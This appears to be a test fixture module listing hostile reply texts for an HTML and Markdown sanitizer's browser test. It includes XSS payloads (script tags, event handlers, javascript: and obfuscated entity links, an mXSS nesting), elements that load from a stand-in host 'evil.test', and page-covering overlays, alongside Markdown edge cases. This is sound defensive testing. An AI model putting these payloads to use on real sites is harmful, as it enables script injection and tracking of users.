// Hostile reply texts: raw HTML and Markdown that try to run script, fetch from another host,
// restyle or cover the app. Shared by the sanitizer's browser test and the block-building comparison.

/** A host no reply may ever reach. */
export const EVIL = 'http://evil.test'

// Each one calls the page's hook (or a dialog) if it ever runs.
export const HOSTILE_REPLIES: readonly string[] = [
  'Plain **bold** prose with a [safe link](https://example.test/page) and https://auto.example.test/x',
  '<script>window.__xssHit("script")</script>',
  '<img src=x onerror="window.__xssHit(\'onerror\')">',
  '[inline js](javascript:window.__xssHit("inline"))',
  '[vb](vbscript:msgbox(1)) and [data link](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
  '[reference js][rj]\n\n[rj]: javascript:window.__xssHit("reference")',
  '<javascript:window.__xssHit("autolink")>',
  '<a href="jav&#x61;script:window.__xssHit(\'entity\')">entity split</a> <a href="&#106;avascript:alert(1)">entity 2</a> <a href="java\tscript:alert(1)">tab</a>',
  '<svg width="40" height="40"><script>window.__xssHit("svg")</script><a xlink:href="javascript:alert(1)"><text x="0" y="20">svg</text></a>' +
    `<image href="${EVIL}/svg.png" width="10" height="10"/><use href="${EVIL}/s.svg#a"/><rect fill="url(${EVIL}/p.svg#p)" width="9" height="9"/><animate onbegin="alert(1)"/></svg>`,
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xssHit(\'mxss\')"></style></mglyph></table></mtext></math>',
  '<style>body { display: none !important }</style>',
  `<form action="${EVIL}/submit"><input name="a" value="x"><textarea>t</textarea><select><option>o</option></select><button>Send</button></form>`,
  `![remote pixel](${EVIL}/pixel.png) <img src="${EVIL}/a.png" alt="alt text of remote">`,
  `<img srcset="${EVIL}/b.png 2x" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="local">`,
  `<div style="background:url(${EVIL}/c.png);position:fixed;inset:0;z-index:99999;background-color:red">overlay</div>`,
  '<div class="popup modal-in panel panel-left panel-in">toolkit classes</div><dialog open>a dialog</dialog><div popover>pop</div>',
  `<iframe src="${EVIL}/"></iframe><object data="${EVIL}/o"></object><embed src="${EVIL}/e">`,
  '<details open ontoggle="window.__xssHit(\'toggle\')"><summary>s</summary>d</details>',
  `<table background="${EVIL}/d.png"><tr><td background="${EVIL}/e.png">cell</td></tr></table>`,
  `<video poster="${EVIL}/v.png" autoplay><source src="${EVIL}/f.mp4"></video><audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/"><base href="${EVIL}/"><link rel="stylesheet" href="${EVIL}/h.css">`,
  '<a href="#" onclick="window.__xssHit(\'onclick\')" id="app" name="location">named</a>',
  '- [x] checked task\n- [ ] open task',
  '```html\n<script>window.__xssHit("in code")</script>\n```',
]

/**
 * Markdown whose rendered HTML sits at the edges of what the sanitizer changes: link and image
 * schemes, titles that break out of attributes, CSS url(), entities, odd fence languages, task
 * lists, tables, deep nesting, control characters and lone surrogates.
 */
export const MARKDOWN_EDGES: readonly string[] = [
  '[a](javascript:alert(1)) [b](JAVASCRIPT:alert(1)) [c](<javascript:alert(1)>) [d](java&#x09;script:alert(1)) [e](vbscript:x) [f](data:text/html,x)',
  '[g](  http://a.test/x  "  padded title  ") [h](mailto:a@b.test) [i](tel:123) [j](#frag) [k](/rel/path) [l](?q=1&r=2) [m](x:y) [n](foo)',
  '[t1](http://a.test "x -->") [t2](http://a.test "]>") [t3](http://a.test "a/>b") [t4](http://a.test "</style>") [t5](http://a.test "url(x)") [t6](http://a.test/url(y)) [t7](#url(z))',
  `![remote](${EVIL}/p.png "t") ![local](data:image/png;base64,iVBOR "t") ![upper](DATA:image/png;base64,x) ![blob](blob:http://127.0.0.1/x) ![](${EVIL}/no-alt.png) ![empty src]() ![]()`,
  `[![inside link](${EVIL}/i.png)](http://a.test) [![](data:image/gif;base64,R0lGOD)](http://b.test) text ![x](<${EVIL}/a b.png>) after`,
  'Autolinks <https://x.test/url(a)> <mailto:a@b.test> a@b.test www.example.org/path?q=1&x=2 https://x.test/a_b_(c)',
  'Entities &copy; &nbsp; &amp;amp; &#169; &#x1F600; &#0; &#x0; &#xD800; &#150; &#x80; &#1114111; &#x110000; &#65279; &#xFFFE; &#13; &#9; &#10; &notit; &ltx; &AMP; &#39;',
  '```js"onclick=x\ncode\n```\n\n```c++\nint a;\n```\n\n```a{b}\nx\n```\n\n```language-x y\nz\n```\n\n``` \nspace\n```\n\n```' + 'x'.repeat(50) + '\nlong\n```',
  '- [x] done\n- [ ] open\n  - [x] nested\n\n1. [ ] loose\n\n2. [x] loose too\n\n* [X] capital',
  '| left | mid | right | none |\n|:--|:-:|--:|---|\n| `a|b` | **b** | [c](http://c.test) | <d> |\n| | x | | |',
  '> '.repeat(40) + 'deep quote\n\n' + Array.from({ length: 30 }, (_, i) => '  '.repeat(i) + '- level ' + i).join('\n'),
  '> '.repeat(80) + 'deeper than the builder goes',
  'Control \u0001 chars \u0008 and NUL \u0000 and CR \r alone and form\ffeed and DEL \u007f and C1 \u0085',
  'Lone \ud83d surrogate and \ude00 low one and a pair 😀 and 𝄞',
  '\\<script>alert(1)\\</script> `<b>code</b>` **<i>raw in bold</i>** &lt;tag&gt; 3 < 4 > 2 "quotes" \'single\'',
  'Setext\n===\n\n## ATX *em* `code` [l](http://l.test)\n\n---\n\n***bold em*** ~~del~~ ~single~ __under__ _em_ a*b*c a_b_c',
  'Hard break  \nand backslash\\\nbreak and <br> raw',
  '    indented\n    code & <tag>\n\n~~~\ntilde fence\n~~~\n\n```\nunclosed fence & more',
  '1) paren\n2) list\n\n3. starts at three\n4. four\n\n0. zero start\n\n123456789. big',
  '[ref link][r] and [collapsed][] and [shortcut]\n\n[r]: javascript:alert(1) "t"\n[collapsed]: http://c.test\n[shortcut]: <http://s.test/a b> \'single title\'',
]
